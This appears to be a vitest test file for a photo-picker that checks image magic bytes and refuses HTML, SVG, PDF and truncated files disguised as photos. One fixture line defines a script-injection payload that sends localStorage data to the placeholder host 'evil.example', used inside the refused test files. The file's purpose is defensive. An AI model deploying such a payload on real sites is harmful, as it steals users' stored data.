import { beforeEach, describe, expect, it } from 'vitest'
import { installFakePlatform, type FakePlatform } from '@/platform/fake'
import type { PickedFile } from '@/platform/media'
import { NOT_A_PHOTO_MSG, pickPhotos } from './photoFiles'

const bytes = (...parts: (number[] | string)[]) => new Blob(parts.map((p) => (typeof p === 'string' ? p : new Uint8Array(p))))
const PNG_SIG = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]

let f: FakePlatform
beforeEach(() => {
  f = installFakePlatform()
})

/** The worker picks these files (name, type, bytes); a null blob is a file that cannot be read. */
function picks(...files: [name: string, type: string, blob: Blob | null, size?: number][]): PickedFile[] {
  const picked = files.map(([name, type, blob, size], i) => {
    const path = `blob:local/${i}-${name}`
    if (blob) f.media.files.set(path, blob)
    else f.media.readFile = (p) => (p === path ? Promise.reject(new Error('gone')) : Promise.resolve(f.media.files.get(p) ?? new Blob()))
    return { path, name, type, size: size ?? blob?.size ?? 0 }
  })
  f.media.nextImages.push(picked)
  return picked
}

describe('a picked photo', () => {
  it.each([
    ['a PNG', 'shot.png', 'image/png', bytes(PNG_SIG, [0, 0, 0, 13], 'IHDR')],
    ['a JPEG', 'IMG_0001.jpg', 'image/jpeg', bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16], 'JFIF')],
    ['a JPEG the camera tagged EXIF', 'IMG_0002.jpeg', 'image/jpeg', bytes([0xff, 0xd8, 0xff, 0xe1], 'Exif')],
    ['a GIF (87a)', 'old.gif', 'image/gif', bytes('GIF87a', [1, 0, 1, 0])],
    ['a GIF (89a)', 'anim.gif', 'image/gif', bytes('GIF89a', [1, 0, 1, 0])],
    ['a WebP', 'card.webp', 'image/webp', bytes('RIFF', [26, 0, 0, 0], 'WEBPVP8 ')],
    ['a bitmap', 'scan.bmp', 'image/bmp', bytes('BM', [0x36, 0, 0, 0, 0, 0, 0, 0, 0x36, 0, 0, 0])],
    ['a HEIF photo (heic)', 'IMG_0003.HEIC', 'image/heic', bytes([0, 0, 0, 24], 'ftypheic', [0, 0, 0, 0], 'mif1heic')],
    ['a HEIF still (mif1)', 'IMG_0004.heif', 'image/heif', bytes([0, 0, 0, 24], 'ftypmif1', [0, 0, 0, 0])],
    ['a PNG handed over without a type', 'shot.png', '', bytes(PNG_SIG, [0, 0, 0, 13], 'IHDR')],
  ])('is taken when it is %s', async (_what, name, type, blob) => {
    const picked = picks([name, type, blob])
    expect(await pickPhotos({ count: 1 })).toEqual(picked)
    expect(f.feedback.toasts).toEqual([])
  })

  const SCRIPT = '<script>fetch("//evil.example/?"+localStorage.getItem("info"))</script>'
  it.each([
    ['an HTML page named photo.jpg', 'photo.jpg', 'image/jpeg', bytes(`<!DOCTYPE html><html><body>${SCRIPT}`)],
    ['an HTML page named photo.jpg, after a byte-order mark and blank lines', 'photo.jpg', 'image/jpeg', bytes([0xef, 0xbb, 0xbf], `\r\n\n  <html>${SCRIPT}`)],
    ['an HTML page named photo.jpg, handed over without a type', 'photo.jpg', '', bytes(`<html>${SCRIPT}`)],
    ['an SVG drawing', 'card.svg', 'image/svg+xml', bytes(`<svg xmlns="http://www.w3.org/2000/svg" onload="x()">${SCRIPT}</svg>`)],
    ['an SVG drawing named card.png', 'card.png', 'image/png', bytes(`<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg">${SCRIPT}</svg>`)],
    ['a real PNG typed as an SVG drawing', 'card.svg', 'image/svg+xml', bytes(PNG_SIG, [0, 0, 0, 13], 'IHDR')],
    ['a PNG cut inside its signature', 'shot.png', 'image/png', bytes(PNG_SIG.slice(0, 4))],
    ['a JPEG cut after two bytes', 'IMG_0001.jpg', 'image/jpeg', bytes([0xff, 0xd8])],
    ['a GIF cut inside its version', 'anim.gif', 'image/gif', bytes('GIF8')],
    ['a WebP cut before its kind', 'card.webp', 'image/webp', bytes('RIFF', [26, 0, 0, 0], 'WEB')],
    ['a bitmap cut after its mark', 'scan.bmp', 'image/bmp', bytes('BM')],
    ['a HEIF cut inside its brand', 'IMG_0003.heic', 'image/heic', bytes([0, 0, 0, 24], 'ftyphe')],
    ['text that starts as a bitmap does', 'notes.bmp', 'image/bmp', bytes('BMW owners club')],
    ['an empty file', 'photo.jpg', 'image/jpeg', bytes()],
    ['a file that cannot be read', 'photo.jpg', 'image/jpeg', null],
    ['a PDF named photo.jpg', 'photo.jpg', 'image/jpeg', bytes('%PDF-1.7\n')],
  ])('is refused when it is %s: nothing is handed on, and the worker is told', async (_what, name, type, blob) => {
    picks([name, type, blob])
    expect(await pickPhotos({ count: 1 })).toEqual([])
    expect(f.feedback.toasts.map((t) => t.title)).toEqual([NOT_A_PHOTO_MSG])
  })
})

describe('picking photos', () => {
  const jpeg = bytes([0xff, 0xd8, 0xff, 0xe0])

  it('hands on the photos of a pick in pick order, without the others, with one toast', async () => {
    const picked = picks(['1.jpg', 'image/jpeg', jpeg], ['page.jpg', 'image/jpeg', bytes('<html>')], ['2.jpg', 'image/jpeg', jpeg], ['x.svg', 'image/svg+xml', bytes('<svg/>')])
    expect(await pickPhotos({ count: 9 })).toEqual([picked[0], picked[2]])
    expect(f.feedback.toasts.map((t) => t.title)).toEqual([NOT_A_PHOTO_MSG])
  })

  it('gives null and says nothing when the worker closes the chooser', async () => {
    f.media.nextImages.push(new Error('nothing chosen'))
    expect(await pickPhotos()).toBeNull()
    expect(f.feedback.toasts).toEqual([])
  })

  it('drops photos larger than the limit with its text; a file that is no photo is told first', async () => {
    const picked = picks(['1.jpg', 'image/jpeg', jpeg, 100], ['big.jpg', 'image/jpeg', jpeg, 101])
    expect(await pickPhotos({ maxBytes: 100, tooLargeText: '图片大小不能超过8M' })).toEqual([picked[0]])
    picks(['big.jpg', 'image/jpeg', jpeg, 101], ['page.jpg', 'image/jpeg', bytes('<html>')])
    expect(await pickPhotos({ maxBytes: 100, tooLargeText: '图片大小不能超过8M' })).toEqual([])
    expect(f.feedback.toasts.map((t) => t.title)).toEqual(['图片大小不能超过8M', NOT_A_PHOTO_MSG])
  })
})
